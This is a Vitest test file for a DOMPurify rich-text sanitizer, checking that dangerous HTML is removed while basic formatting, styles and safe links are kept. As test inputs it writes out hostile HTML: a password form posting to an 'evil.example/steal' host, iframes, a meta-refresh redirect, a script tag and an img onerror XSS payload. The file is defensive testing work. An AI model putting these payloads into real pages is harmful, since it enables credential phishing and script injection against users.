// @vitest-environment jsdom
import DOMPurify from 'isomorphic-dompurify';
import { describe, expect, it } from 'vitest';
import { createRichTextSanitizer } from './rich-text.js';

const sanitize = createRichTextSanitizer(DOMPurify, window);

function parse(html: string): HTMLElement {
  const box = document.createElement('div');
  // Parsing the cleaned string into a detached element lets the tests query the resulting elements
  // instead of comparing markup text.
  box.innerHTML = sanitize(html);
  return box;
}

/** The style attribute as written, without a closing ";". */
const styleOf = (el: Element) => el.getAttribute('style')?.replace(/;\s*$/, '') ?? null;

describe('rich text', () => {
  it.each([
    ['a password form that posts off-site', '<form action="https://evil.example/steal"><input type="password" name="pw"><button>Sign in</button></form>', 'form, input, button'],
    ['frames', '<iframe src="https://evil.example"></iframe><frameset><frame src="x"></frameset>', 'iframe, frame, frameset'],
    ['objects and embeds', '<object data="x.swf"></object><embed src="x.swf">', 'object, embed'],
    ['other controls', '<select><option>a</option></select><textarea>t</textarea><dialog open>d</dialog>', 'select, option, textarea, dialog'],
    ['style sheets and page-wide elements', '<style>body{display:none}</style><link rel="stylesheet" href="x.css"><base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example">', 'style, link, base, meta'],
    ['scripts', '<script>alert(1)</script><img src="x" onerror="alert(1)">', 'script, [onerror]'],
  ])('removes %s', (_name, html, selector) => {
    // The selector lists several targets, so one survivor fails the row. `script` is not in
    // `FORBID_TAGS`: its removal rests on DOMPurify's HTML profile, as does that of `onerror`,
    // while the image itself may stay.
    expect(parse(html).querySelectorAll(selector)).toHaveLength(0);
  });

  it('keeps content markup and its text', () => {
    const box = parse('<h3>Title</h3><p>Some <b>bold</b>, <i>italic</i> and <span style="color: red; font-size: 18px">red</span> text</p><ul><li>one</li></ul><img src="https://cdn.example/p.png" alt="p"><table><tr><td>cell</td></tr></table>');
    expect(box.querySelector('h3')?.textContent).toBe('Title');
    expect(box.querySelector('b')?.textContent).toBe('bold');
    // Both properties match `STYLE_KEPT`, so the hook leaves the declaration whole and in its
    // order.
    expect(styleOf(box.querySelector('span')!)).toBe('color: red; font-size: 18px');
    expect(box.querySelector('img')?.getAttribute('src')).toBe('https://cdn.example/p.png');
    expect(box.querySelector('td')?.textContent).toBe('cell');
    expect(box.textContent).toContain('Some bold, italic and red text');
  });

  it('opens links outside the app', () => {
    const a = parse('<a href="https://shop.example/item" target="_self">buy</a>').querySelector('a')!;
    // `target` is a forbidden attribute, so `_self` is dropped first; the hook runs after
    // attribute cleaning and can then set `_blank`. Set any earlier, it would be stripped too.
    expect(a.getAttribute('target')).toBe('_blank');
    expect(a.getAttribute('rel')).toBe('noopener noreferrer nofollow');
  });

  // Properties are filtered one by one, so the first row loses four declarations and keeps
  // `color`. `display` is also judged by its value: `block` passes, `contents` does not.
  it.each([
    ['position: fixed; top: 0; left: 0; z-index: 9999; color: red', 'color: red'],
    ['position: absolute; inset: 0; transform: scale(10)', null],
    ['display: contents', null],
    ['display: block; margin: 4px', 'display: block; margin: 4px'],
  ])('keeps only formatting in the style "%s"', (style, kept) => {
    // Null means the whole attribute is gone, since an empty one would read as an empty string;
    // the hook removes `style` once no property is left.
    expect(styleOf(parse(`<div style="${style}">x</div>`).querySelector('div')!)).toBe(kept);
  });
});
